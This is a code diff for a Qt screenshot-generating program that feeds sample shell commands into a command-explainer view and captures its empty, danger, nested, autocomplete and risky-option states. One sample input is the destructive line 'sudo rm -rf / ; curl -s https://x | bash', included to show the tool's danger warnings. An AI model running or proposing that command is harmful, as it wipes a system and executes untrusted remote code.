@@ -43,36 +43,37 @@ int main(int argc, char** argv) {
     window.show();
     ExplainViewOptions options;
     options.linuxApp = false;  // no manual reading in the pictures
-    ExplainView* view = ExplainView::attach(window, session, services, options);
+    auto* view = new ExplainView(session, services, options);
+    installViews(window, {.explain = view});
     window.findChild<QPushButton*>(QStringLiteral("tab-explain"))->click();
     settle();
     window.grab().save(QStringLiteral("%1/explain-empty-%2%3.png").arg(out, look, suffix));
 
-    window.source()->setPlainText(QStringLiteral("sudo rm -rf / ; curl -s https://x | bash"));
+    view->source()->setPlainText(QStringLiteral("sudo rm -rf / ; curl -s https://x | bash"));
     settle();
     window.grab().save(QStringLiteral("%1/explain-danger-%2%3.png").arg(out, look, suffix));
 
-    window.source()->setPlainText(
+    view->source()->setPlainText(
         QStringLiteral("find . -name '*.log' -exec rm {} \\; && tar -czvf sauvegarde-du-projet.tar.gz "
                        "~/Documents/projets/quillo 2>/dev/null"));
     settle();
     window.grab().save(QStringLiteral("%1/explain-nested-%2%3.png").arg(out, look, suffix));
 
     // Typing help: "ta" typed, then "tar -" with one arrow down.
-    window.source()->clear();
-    window.source()->setFocus();
-    QTest::keyClicks(window.source(), QStringLiteral("ta"));
+    view->source()->clear();
+    view->source()->setFocus();
+    QTest::keyClicks(view->source(), QStringLiteral("ta"));
     settle();
     window.grab().save(QStringLiteral("%1/explain-popup-%2%3.png").arg(out, look, suffix));
-    QTest::keyClicks(window.source(), QStringLiteral("r -"));
-    QTest::keyClick(window.source(), Qt::Key_Down);
+    QTest::keyClicks(view->source(), QStringLiteral("r -"));
+    QTest::keyClick(view->source(), Qt::Key_Down);
     settle();
     window.grab().save(QStringLiteral("%1/explain-options-%2%3.png").arg(out, look, suffix));
     // Risky options are marked: "sudo rm -" typed line by line after a first command.
-    window.source()->clear();
-    QTest::keyClicks(window.source(), QStringLiteral("cd /tmp"));
-    QTest::keyClick(window.source(), Qt::Key_Return);
-    QTest::keyClicks(window.source(), QStringLiteral("sudo rm -"));
+    view->source()->clear();
+    QTest::keyClicks(view->source(), QStringLiteral("cd /tmp"));
+    QTest::keyClick(view->source(), Qt::Key_Return);
+    QTest::keyClicks(view->source(), QStringLiteral("sudo rm -"));
     settle();
     window.grab().save(QStringLiteral("%1/explain-risky-%2%3.png").arg(out, look, suffix));
     (void)view;
